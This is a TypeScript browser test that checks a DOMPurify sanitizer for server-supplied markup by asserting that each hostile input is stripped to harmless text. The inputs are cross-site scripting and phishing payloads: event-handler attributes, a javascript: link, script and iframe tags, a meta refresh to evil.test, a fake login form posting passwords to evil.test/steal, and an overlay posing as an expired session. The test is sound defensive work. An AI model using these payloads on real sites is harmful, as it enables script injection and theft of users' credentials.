// The cleaning of the server's markup (grid column keys, dealer network cells), in chromium: what each
// hostile piece of markup is reduced to, and that what is left, put on a page, runs nothing and covers,
// hides or asks for nothing.
import { fileURLToPath } from 'node:url';
import { describe, expect, it } from 'vitest';
import { MARKUP_POLICY } from '../src/core/markup/clean-markup';
import { appUrl, brokenImageFailed, journeyBrowser } from './harness';

const journey = journeyBrowser('markup');

// [what, server markup, what is left]
const CASES: [string, string, string][] = [
  [
    'formatting stays',
    '<b>RPL</b> <i>x</i><u>y</u><em>e</em><strong>s</strong><br><sub>2</sub><sup>3</sup><small>m</small>',
    '<b>RPL</b> <i>x</i><u>y</u><em>e</em><strong>s</strong><br><sub>2</sub><sup>3</sup><small>m</small>',
  ],
  ['a list stays, without its handler', '<ul><li>May : 1</li><li onclick="window.__ran=1">August : 1</li></ul>', '<ul><li>May : 1</li><li>August : 1</li></ul>'],
  ['a style that hides every header', '<style>.q-grid-head, th, * { display: none !important }</style><b>RPL</b>', '<b>RPL</b>'],
  ['a password form', '<form action="https://evil.test/steal"><input type="password" name="p" placeholder="Password"><button>Log in</button></form>', 'Log in'],
  ['an image with a handler', '<img src=x onerror="window.__ran=1">Retail', 'Retail'],
  ['a javascript: link', '<a href="javascript:window.__ran=1">Open</a>', 'Open'],
  ['a positioned cover', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Session ended, sign in again</div>', 'Session ended, sign in again'],
  ['a span with a style and a class of the app', '<span style="position:absolute;top:0" class="q-dialog-backdrop" id="home">x</span>', '<span>x</span>'],
  [
    'a script, a frame, a stylesheet and a refresh',
    '<script>window.__ran=1</script><iframe src="https://evil.test"></iframe><link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test">ok',
    'ok',
  ],
  ['svg and mathml', '<svg onload="window.__ran=1"><circle r="5"/></svg><math><mi>x</mi></math>y', 'y'],
];

describe('server markup', () => {
  it('is reduced to formatted text that runs, covers, hides and asks for nothing', async () => {
    const { page } = await journey.phone();
    await page.goto(`${appUrl()}/e2e-blank.html`);
    await page.addScriptTag({ path: fileURLToPath(new URL('../node_modules/dompurify/dist/purify.min.js', import.meta.url)) });
    const results = await page.evaluate(
      ({ cases, policy }) => {
        const purify = (window as unknown as { DOMPurify: { sanitize(s: string, c: unknown): string } }).DOMPurify;
        return cases.map(([, markup]) => {
          const clean = purify.sanitize(markup, policy);
          const box = document.createElement('div');
          box.innerHTML = clean;
          document.body.append(box);
          const all = Array.from(box.querySelectorAll('*'));
          const placed = all.some((e) => getComputedStyle(e).position !== 'static');
          const attributes = all.flatMap((e) => e.getAttributeNames());
          return { clean, placed, attributes, styles: document.styleSheets.length };
        });
      },
      { cases: CASES, policy: MARKUP_POLICY },
    );
    // a handler left in the markup would have run once its image failed (the last of them to come): a
    // broken image of the page's own, put on the page after the markup, marks that moment
    await brokenImageFailed(page);
    expect(results.map((r) => r.clean)).toEqual(CASES.map(([, , left]) => left));
    expect(results.filter((r) => r.placed || r.attributes.length > 0 || r.styles > 0)).toEqual([]);
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
  });
});
